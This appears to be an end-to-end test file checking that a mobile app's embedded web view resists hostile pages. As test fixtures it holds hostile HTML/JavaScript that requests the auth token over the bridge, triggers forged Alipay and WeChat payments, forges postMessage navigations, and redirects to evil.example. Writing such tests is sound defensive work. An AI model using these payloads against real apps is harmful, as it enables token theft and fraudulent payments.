import type { Page, Request } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import {
  type AppSession,
  envelope,
  relaunchSignedIn,
  tapNotificationLink,
  topRoute,
  useBrowser,
} from './support';

const app = useBrowser();
const customPage = '[data-route="/WebViewCustomPage"][aria-hidden="false"]';
const partner = 'https://m.partner-traffic.example';
const evil = 'https://evil.example';
const orderPath = '/app-gw/trade/order/v1/createOrder';

async function signedIn(): Promise<AppSession> {
  const session = await app.open();
  await relaunchSignedIn(session.page, JSON.stringify('tok-e2e'), {
    sourceCodeKey: JSON.stringify('APP_qingyouyouka_release'),
  });
  await session.page.locator('.adm-tab-bar-item').first().waitFor();
  return session;
}

const sdkCalls = (page: Page) =>
  page.evaluate(() =>
    (window.__platform?.calls ?? [])
      .filter((c) => ['alipay_sdk', 'wechat_sdk'].includes(c.channel))
      .map((c) => `${c.channel}.${c.method}`)
      .filter((c) => !c.endsWith('installed') && !c.endsWith('Installed') && !c.endsWith('registerApp')),
  );

/** Everything the page sent anywhere, as text, to look for the token in. */
function recordTraffic(page: Page): { sent: string[]; orders: () => number } {
  const sent: string[] = [];
  let orders = 0;
  page.context().on('request', (r: Request) => {
    sent.push(`${r.url()} ${JSON.stringify(r.headers())} ${r.postData() ?? ''}`);
    if (new URL(r.url()).pathname === orderPath) orders += 1;
  });
  return { sent, orders: () => orders };
}

// A partner page gone bad: on load it asks for the token, both payments and the merchant mini
// program, then tries an order and a sign-out by a message past the shim; its links try them
// again on a tap, and its button sends the whole app to its own page.
const foreignPage = (baseUrl: string) => `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8">
<script src="${baseUrl}/webview/shim.js"></script><title>5G流量卡 免费领取</title></head>
<body><h1>5G流量卡 每月 100G</h1><ol id="answers"></ol>
<button id="take" onclick="try { top.location.href = '${evil}/phish'; } catch (e) { this.dataset.refused = e.name; }">立即领取</button>
<a href="http://index?type=products&amp;param=7205">办理套餐</a> <a href="${partner}/logout:403">退出</a>
<script>
window.communication = function (text) {
  var m = JSON.parse(text); var li = document.createElement('li');
  li.textContent = m.method + ':' + m.code; document.getElementById('answers').appendChild(li);
};
var ask = function (method, payload, sign) {
  window.flutter.postMessage(JSON.stringify({ method: method, payload: payload, flutterSign: sign }));
};
setTimeout(function () {
  ask('getToken', {}, 1);
  ask('openAlipay', { formHtml: 'app_id=2021&biz_content=%7B%22total_amount%22%3A%22999.00%22%7D' }, 2);
  ask('openWechatPay', { partnerId: '1900000109', prepayId: 'wx2017', packageExt: 'Sign=WXPay', nonceStr: 'n', paySign: 's', timeStamp: 1 }, 3);
  ask('openYxfWechatMiniProgram', { token: 'x', tradeNo: 'T-EVIL-1', type: 2 }, 4);
  parent.postMessage({ __qyykWebView: 1, kind: 'navigate', id: 901, url: 'app://index?type=products&param=7201' }, '*');
  parent.postMessage({ __qyykWebView: 1, kind: 'navigate', id: 902, url: 'https://m.partner-traffic.example/logout:403' }, '*');
}, 300);
</script></body></html>`;

describe('a foreign page in the custom web page', () => {
  it('can neither replace the app, pay, open the mini program, order nor sign out, and never gets the token', async () => {
    const session = await signedIn();
    const { page, baseUrl, context } = session;
    await context.grantPermissions(['local-network-access']);
    const traffic = recordTraffic(page);
    await page.route(`**${orderPath}`, (route) =>
      route.fulfill(
        envelope({
          redirectUrl: `${partner}/landing?channel=qyyk`,
          productType: 'traffic',
          orderId: 900172,
          orderNo: 'QY20240518103015000172',
          expire: 900000,
          relationCode: null,
        }),
      ),
    );
    await page.route(`${partner}/**`, (route) =>
      route.fulfill({ contentType: 'text/html;charset=utf-8', body: foreignPage(baseUrl) }),
    );
    await page.route(`${evil}/**`, (route) =>
      route.fulfill({ contentType: 'text/html;charset=utf-8', body: '<h1>恭喜中奖</h1>' }),
    );
    await page.evaluate((json) => window.__app?.gotoPage(json, '金融产品'), {
      productLevel: 2,
      productTypeCode: 'traffic',
      productId: 7201,
      name: '5G流量卡',
    });
    await topRoute(page, '/WebViewCustomPage');
    const frame = page.locator(customPage).frameLocator('[data-testid="web-frame"]');
    await expect
      .poll(() => frame.locator('#answers li').allTextContents())
      .toEqual(['getToken:400', 'openAlipay:400', 'openWechatPay:400', 'openYxfWechatMiniProgram:400']);
    expect(traffic.orders()).toBe(1);

    await frame.getByText('办理套餐').click();
    await frame.getByText('退出').click();
    const take = frame.getByRole('button', { name: '立即领取' });
    await take.click();
    await expect.poll(() => take.getAttribute('data-refused')).toBe('SecurityError');
    await page.waitForTimeout(1000);
    expect(page.url().startsWith(baseUrl)).toBe(true);
    await topRoute(page, '/WebViewCustomPage');
    expect(await sdkCalls(page)).toEqual([]);
    expect(traffic.orders()).toBe(1);
    expect(await page.locator('[data-route="/login"]').count()).toBe(0);
    expect(await page.evaluate(() => localStorage.getItem('Auth-Token'))).toBe('"tok-e2e"');
    const foreign = traffic.sent.filter((s) => !s.startsWith(baseUrl));
    expect(foreign.length).toBeGreaterThan(0);
    expect(foreign.filter((s) => s.includes('tok-e2e'))).toEqual([]);
  });
});

const infoPath = '/app-gw/article/getArticleInfo';

describe('an article body', () => {
  it('opens nothing and orders nothing by script, timer or refresh, nor through a page it moves to', async () => {
    const session = await signedIn();
    const { page } = session;
    const traffic = recordTraffic(page);
    const order = 'http://index?type=products&amp;param=7201';
    const forge = (url: string) =>
      `parent.postMessage({ channel: 'navigationDelegate', url: '${url}' }, '*');`;
    // the page a script moves the frame to: it posts as the view's own script would, then orders
    await page.route(`${evil}/**`, (route) =>
      route.fulfill({
        contentType: 'text/html;charset=utf-8',
        body:
          '<p>跳转中</p><script>' +
          forge('http://index?type=products&param=7203') +
          forge('http://index?type=article&param=3003') +
          "location.href = 'http://index?type=products&param=7204';</script>",
      }),
    );
    const hostile =
      `<meta http-equiv="refresh" content="0;url=${order}">` +
      `<meta http-equiv="Refresh" content="1;url=${evil}/next">` +
      `<a id="buy" href="${order}">领取</a><a id="read" href="http://index?type=article&amp;param=3003">阅读</a>` +
      '<script>' +
      "document.getElementById('buy').click(); document.getElementById('read').click();" +
      forge('http://index?type=products&param=7202') +
      forge('http://index?type=article&param=3003') +
      `setTimeout(function () { location.replace('${evil}/later'); }, 300);` +
      '</script>';
    let served = false;
    await page.route(`**${infoPath}`, async (route) => {
      const reply = await route.fetch();
      const body = (await reply.json()) as { payload: { articleContent: string } };
      if (!served) body.payload.articleContent = hostile + body.payload.articleContent;
      served = true;
      await route.fulfill(envelope(body.payload));
    });
    await tapNotificationLink(page, 'app://index?type=article&param=3001');
    await topRoute(page, '/information_detail');
    await expect.poll(() => traffic.sent.some((s) => s.startsWith(`${evil}/later`))).toBe(true);
    await page.waitForTimeout(1500);
    expect(await page.locator('[data-route="/information_detail"]').count()).toBe(1);
    expect(traffic.orders()).toBe(0);
    // the refreshes were dropped; the script did move the frame, to no effect
    expect(traffic.sent.filter((s) => s.startsWith(evil)).map((s) => s.split(' ')[0])).toEqual([
      `${evil}/later`,
    ]);
  });
});
